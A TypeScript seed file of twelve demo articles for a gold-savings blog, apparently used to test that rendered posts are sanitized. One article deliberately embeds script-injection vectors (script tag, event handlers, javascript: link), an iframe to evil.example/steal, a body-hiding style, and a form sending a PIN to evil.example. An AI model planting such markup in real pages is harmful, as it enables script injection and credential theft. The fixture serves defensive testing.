/** The demo blog: a dozen articles, one of them hostile (its tricks must never run). */

/** Set by the hostile post's script and handlers if any of them ever ran. */
export const HOSTILE_FLAG = '__dinarvaHostilePostRan';
/**
 * Slug of the article whose markup tries to set the flag above. Its six attempts write different
 * values ('script', 'click', 'onerror', 'onload', 'link' and 'svg'), so a value found on window
 * names the one that ran last. Its .png picture gets a 404 from the media handler, which is what
 * gives the onerror attempt its chance.
 */
export const HOSTILE_SLUG = 'reading-a-shariah-audit-report';

/**
 * The post counts are written by hand, not computed from the seeds. They agree with them now (5 +
 * 5 + 2 = 12 articles), so adding, removing or recategorising an article means changing the count
 * here too.
 */
const CATEGORIES = {
  gold: { id: 1, name: 'Gold', slug: 'gold', description: 'Gold savings', post_count: 5 },
  finance: {
    id: 2,
    name: 'Islamic finance',
    slug: 'islamic-finance',
    description: 'Principles',
    post_count: 5,
  },
  news: { id: 3, name: 'Company news', slug: 'news', description: 'Dinarva news', post_count: 2 },
};

/**
 * Posts refer to tags by the key on the left, and the whole object goes into the response.
 */
const TAGS = {
  gold: { id: 1, name: 'gold', slug: 'gold' },
  zakat: { id: 2, name: 'zakat', slug: 'zakat' },
  mudarabah: { id: 3, name: 'mudarabah', slug: 'mudarabah' },
  musharakah: { id: 4, name: 'musharakah', slug: 'musharakah' },
  transparency: { id: 5, name: 'transparency', slug: 'transparency' },
  savings: { id: 6, name: 'savings', slug: 'savings' },
  audit: { id: 7, name: 'audit', slug: 'audit' },
};

/** A picture of the demo's own media, served by the blog handlers. */
export function picture(origin: string, name: string): string {
  // The .svg ending matters: the media handler answers 404 to any other. A name without a look of
  // its own still gets a picture, drawn with the default colours and circles, so a misspelt name
  // shows up as a wrong picture rather than a missing one.
  return `${origin}/media/demo/${name}.svg`;
}

/**
 * YouTube's player on its privacy-enhanced host. The first article frames it, while the hostile
 * one frames a different host, so the seeds hold a frame of each kind.
 */
const VIDEO = 'https://www.youtube-nocookie.com/embed/dQw4w9WgXcQ';

/**
 * An article as written here, before post turns it into a response. Category and tags are keys of
 * the tables above, so a misspelt one fails the type check instead of reaching the client as
 * undefined.
 */
interface Seed {
  /**
   * Must be unique: blogPost returns the first match, so a second article with the same slug could
   * not be opened.
   */
  slug: string;
  title: string;
  category: keyof typeof CATEGORIES;
  tags: Array<keyof typeof TAGS>;
  excerpt: string;
  /**
   * Media name without folder or ending; empty means the article has no picture.
   */
  image: string;
  /**
   * ISO time in UTC, or empty. It is passed on as it stands and plays no part in ordering.
   */
  published: string;
  minutes: number;
  views: number;
  featured?: boolean;
  /**
   * A function because picture links need the origin, which is known only when a request arrives.
   * It runs only when the content is asked for.
   */
  body: (origin: string) => string;
}

/**
 * Keep this newest first: nothing sorts it later, and the list pages simply slice it. The position
 * also gives the id, the first article being 1, so inserting one at the top raises the id of every
 * article below it.
 */
const SEEDS: Seed[] = [
  {
    slug: 'why-gold-holds-value',
    title: 'Why gold has held its value for fourteen centuries',
    category: 'gold',
    tags: ['gold', 'savings'],
    excerpt: 'From the dinar of Medina to a digital vault: what makes gold a store of wealth.',
    image: 'gold-bars',
    published: '2026-12-20T08:00:00Z',
    minutes: 6,
    views: 1840,
    featured: true,
    // The change column compares each row with the one before: 1,251 / 604 is about 2.07, hence
    // +107%, and 2,650 / 1,251 is about 2.12, hence +112%.
    body: (o) => `
<h2>A measure that does not change</h2>
<p>The gold <strong>dinar</strong> weighed 4.25 grams in the time of the Prophet ﷺ, and a fair
sheep cost about one dinar. It still does. Paper money cannot say the same.</p>
<figure><img src="${picture(o, 'dinar-coin')}" alt="An early gold dinar">
<figcaption>A gold dinar of the early Islamic period.</figcaption></figure>
<h3>What gives gold its worth</h3>
<ul>
  <li>It is scarce: all the gold ever mined would fit in four Olympic pools.</li>
  <li>It does not rust, tarnish or decay.</li>
  <li>No government can print more of it.</li>
</ul>
<h3>Gold against the dollar</h3>
<table>
  <thead><tr><th>Year</th><th>Gold (USD per ounce)</th><th>Change</th></tr></thead>
  <tbody>
    <tr><td>2006</td><td>604</td><td>—</td></tr>
    <tr><td>2016</td><td>1,251</td><td>+107%</td></tr>
    <tr><td>2026</td><td>2,650</td><td>+112%</td></tr>
  </tbody>
</table>
<p>Watch our short explainer on how the vault keeps your grams:</p>
<iframe src="${VIDEO}" title="How the Dinarva vault works" width="560" height="315"></iframe>
<p>Read more at the <a href="https://www.lbma.org.uk/">London Bullion Market Association</a>.</p>`,
  },
  {
    slug: 'mudarabah-explained',
    title: 'Mudarabah explained: sharing profit, not interest',
    category: 'finance',
    tags: ['mudarabah'],
    excerpt: 'One side brings the capital, the other the work, and both share what is earned.',
    image: 'handshake',
    published: '2026-12-14T09:30:00Z',
    minutes: 5,
    views: 960,
    featured: true,
    body: (o) => `
<h2>Two partners, two roles</h2>
<p>In a <em>mudarabah</em> the <strong>rabb al-mal</strong> provides the capital and the
<strong>mudarib</strong> manages it. Profit is shared at a ratio agreed in advance.</p>
<ol>
  <li>You choose a plan and its term.</li>
  <li>Your capital is put to work in halal trades.</li>
  <li>At each distribution your share of the profit reaches your wallet.</li>
</ol>
<img src="${picture(o, 'growth-chart')}" alt="Profit shared over a year">
<blockquote>A loss of capital is borne by the capital owner; the manager loses the effort.</blockquote>`,
  },
  {
    slug: 'zakat-on-gold',
    title: 'How zakat on gold is calculated',
    category: 'finance',
    tags: ['zakat', 'gold'],
    excerpt: 'The nisab, the lunar year, and the 2.5% that purifies your wealth.',
    image: 'zakat',
    published: '2026-12-08T07:15:00Z',
    minutes: 7,
    views: 2310,
    featured: true,
    // The figures follow from each other: 120 g times $85.20 is $10,224.00, and 2.5% of that is
    // $255.60. Change one and the rest must follow. The rows carry their own headings, with no
    // thead.
    body: () => `
<h2>The nisab</h2>
<p>Zakat is due on gold once you have held at least <strong>85 grams</strong> for a full lunar year.</p>
<h3>An example</h3>
<table>
  <tr><th>Gold held</th><td>120 g</td></tr>
  <tr><th>Price per gram</th><td>$85.20</td></tr>
  <tr><th>Value</th><td>$10,224.00</td></tr>
  <tr><th>Zakat (2.5%)</th><td>$255.60</td></tr>
</table>
<p>The zakat pages of the app work this out for you from your vault and wallets.</p>`,
  },
  {
    slug: 'inside-our-vault',
    title: 'Inside our vault: where your grams are kept',
    category: 'gold',
    tags: ['gold', 'transparency'],
    excerpt: 'Allocated, insured and audited: a tour of the vault that holds your gold.',
    image: 'vault',
    published: '2026-11-29T10:00:00Z',
    minutes: 4,
    views: 1520,
    featured: true,
    body: (o) => `
<h2>Allocated gold</h2>
<p>Every gram in your account is matched by physical gold held for you, not lent out.</p>
<img src="${picture(o, 'vault')}" alt="Gold bars on vault shelves">
<ul><li>Insured at full value</li><li>Counted by an outside auditor twice a year</li></ul>`,
  },
  {
    slug: 'musharakah-pools-open',
    title: 'New musharakah pools are open',
    category: 'news',
    tags: ['musharakah'],
    excerpt: 'Three new partnership pools in trading, gold and sukuk.',
    image: 'pools',
    published: '2026-11-20T12:00:00Z',
    minutes: 3,
    views: 740,
    body: () => `
<h2>Three pools</h2>
<ul><li>Trading Pool II</li><li>Physical Gold Pool</li><li>Sukuk Income Pool</li></ul>
<p>Each pool publishes every trade in the <strong>portfolio transparency log</strong>.</p>`,
  },
  {
    slug: 'saving-a-little-every-week',
    title: 'Saving a little gold every week',
    category: 'gold',
    tags: ['savings', 'gold'],
    excerpt: 'Automatic saving plans turn small amounts into a growing vault.',
    image: 'savings',
    published: '2026-11-11T06:45:00Z',
    minutes: 4,
    views: 605,
    // Ten dollars a week is 520 a year, about 6.1 grams at the $85.20 used in the zakat article.
    body: (o) => `
<h2>Small and steady</h2>
<p>Ten dollars a week buys about six grams a year at today's prices.</p>
<img src="${picture(o, 'coins-stack')}" alt="A stack of gold coins">
<h3>How to start</h3>
<ol><li>Open the vault.</li><li>Tap <em>Auto save</em>.</li><li>Pick an amount and a term.</li></ol>`,
  },
  {
    slug: HOSTILE_SLUG,
    title: 'Reading a Shariah audit report',
    category: 'finance',
    tags: ['audit', 'transparency'],
    excerpt: 'What the Shariah board checks, and how to read its findings.',
    image: 'audit',
    published: '2026-11-02T09:00:00Z',
    minutes: 8,
    views: 432,
    // An article as a careless editor might paste it: none of its tricks may run.
    body: (o) => `
<h2>What the board checks</h2>
<script>window.${HOSTILE_FLAG} = 'script';</script>
<p onclick="window.${HOSTILE_FLAG} = 'click'" style="color: red">A Shariah audit looks at every
contract the company signed during the year.</p>
<img src="${o}/media/demo/missing-picture.png" onerror="window.${HOSTILE_FLAG} = 'onerror'" alt="Broken">
<img src="${picture(o, 'audit')}" onload="window.${HOSTILE_FLAG} = 'onload'" alt="An audit report">
<ul>
  <li>Contracts free of riba</li>
  <li>No trade in forbidden goods</li>
</ul>
<table><tr><th>Finding</th><th>Result</th></tr><tr><td>Contracts reviewed</td><td>412</td></tr></table>
<p><a href="javascript:window.${HOSTILE_FLAG}='link'">Open the full report</a></p>
<iframe src="https://evil.example/steal"></iframe>
<svg onload="window.${HOSTILE_FLAG} = 'svg'"><circle r="4"></circle></svg>
<style>body { display: none; }</style>
<form action="https://evil.example/"><input name="pin"></form>`,
  },
  {
    slug: 'what-is-riba',
    title: 'What is riba, and why do we avoid it?',
    category: 'finance',
    tags: ['mudarabah', 'musharakah'],
    excerpt: 'Interest in all its forms, and the partnership contracts that replace it.',
    image: 'riba',
    published: '2026-10-24T08:20:00Z',
    minutes: 6,
    views: 1290,
    // The one article with a definition list, so it is the sample for how dl, dt and dd are shown.
    body: () => `
<h2>Two kinds of riba</h2>
<dl><dt>Riba al-nasi'ah</dt><dd>An increase for delay in payment.</dd>
<dt>Riba al-fadl</dt><dd>An unequal exchange of the same kind of goods.</dd></dl>
<p>Partnership contracts share risk instead of fixing a return.</p>`,
  },
  {
    slug: 'physical-gold-delivery',
    title: 'Taking delivery of physical gold',
    category: 'gold',
    tags: ['gold'],
    excerpt: 'Turn your vault grams into coins and bars delivered to your door.',
    image: 'delivery',
    published: '2026-10-15T11:00:00Z',
    minutes: 3,
    views: 388,
    // Opens with a paragraph rather than a heading, unlike the other articles that have text.
    body: (o) => `
<p>From the store you can order bars from 1 g to 100 g.</p>
<img src="${picture(o, 'gold-bars')}" alt="Gold bars of several sizes">`,
  },
  {
    slug: 'our-annual-report',
    title: 'Our annual report is out',
    category: 'news',
    tags: ['transparency', 'audit'],
    excerpt: 'Reserves, audits and the year in numbers.',
    image: 'report',
    published: '2026-10-01T09:00:00Z',
    minutes: 5,
    views: 275,
    body: () => `
<h2>The year in numbers</h2>
<table><thead><tr><th>Measure</th><th>2025</th><th>2026</th></tr></thead>
<tbody><tr><td>Gold held (kg)</td><td>842</td><td>1,250</td></tr>
<tr><td>Members</td><td>38,000</td><td>61,500</td></tr></tbody></table>`,
  },
  {
    slug: 'sukuk-basics',
    title: 'Sukuk basics: certificates of ownership',
    category: 'finance',
    tags: ['musharakah'],
    excerpt: 'Why a sukuk holder owns a share of an asset rather than a debt.',
    image: 'sukuk',
    published: '2026-09-18T07:00:00Z',
    minutes: 6,
    views: 512,
    body: () =>
      `<h2>Ownership, not debt</h2><p>A sukuk gives you a share of a real asset and of its income.</p>`,
  },
  {
    slug: 'gifting-gold',
    title: 'Gifting gold for Eid',
    category: 'gold',
    tags: ['gold'],
    excerpt: 'Send grams to family and friends by e-mail, straight from your vault.',
    image: '',
    published: '',
    minutes: 0,
    views: 0,
    // With no text, picture, date or reading time, this article exercises the empty case: its
    // content is sent as an empty string, and its featured picture is empty rather than a link to
    // a nameless file.
    body: () => '',
  },
];

/**
 * Leaves the content key out altogether when it is not wanted, rather than sending it undefined or
 * empty. The trim removes the line break that most bodies start with. The title also serves as the
 * picture's alternative text.
 */
function post(origin: string, s: Seed, id: number, withContent: boolean) {
  return {
    id,
    title: s.title,
    slug: s.slug,
    category: CATEGORIES[s.category],
    tags: s.tags.map((t) => TAGS[t]),
    excerpt: s.excerpt,
    featured_image: s.image === '' ? '' : picture(origin, s.image),
    image_alt: s.title,
    published_at: s.published,
    reading_time_minutes: s.minutes,
    view_count: s.views,
    ...(withContent ? { content: s.body(origin).trim() } : {}),
  };
}

/** Every post as the list sends it (without the body), latest first. */
export function blogPosts(origin: string, withContent = false) {
  // The list handler asks for content only when it filters by slug.
  return SEEDS.map((s, i) => post(origin, s, i + 1, withContent));
}

export function featuredPosts(origin: string) {
  // Uses flatMap rather than filter and map so that i stays the position in the full list.
  // Filtering first would renumber the posts, and a featured article could then carry a different
  // id here than in blogPosts.
  return SEEDS.flatMap((s, i) => (s.featured ? [post(origin, s, i + 1, false)] : []));
}

export function blogPost(origin: string, slug: string) {
  const i = SEEDS.findIndex((s) => s.slug === slug);
  // Takes the id from the same position as the lists do and always includes the content. An
  // unknown slug gives null, which the blog handler turns into a 404.
  return i < 0 ? null : post(origin, SEEDS[i]!, i + 1, true);
}
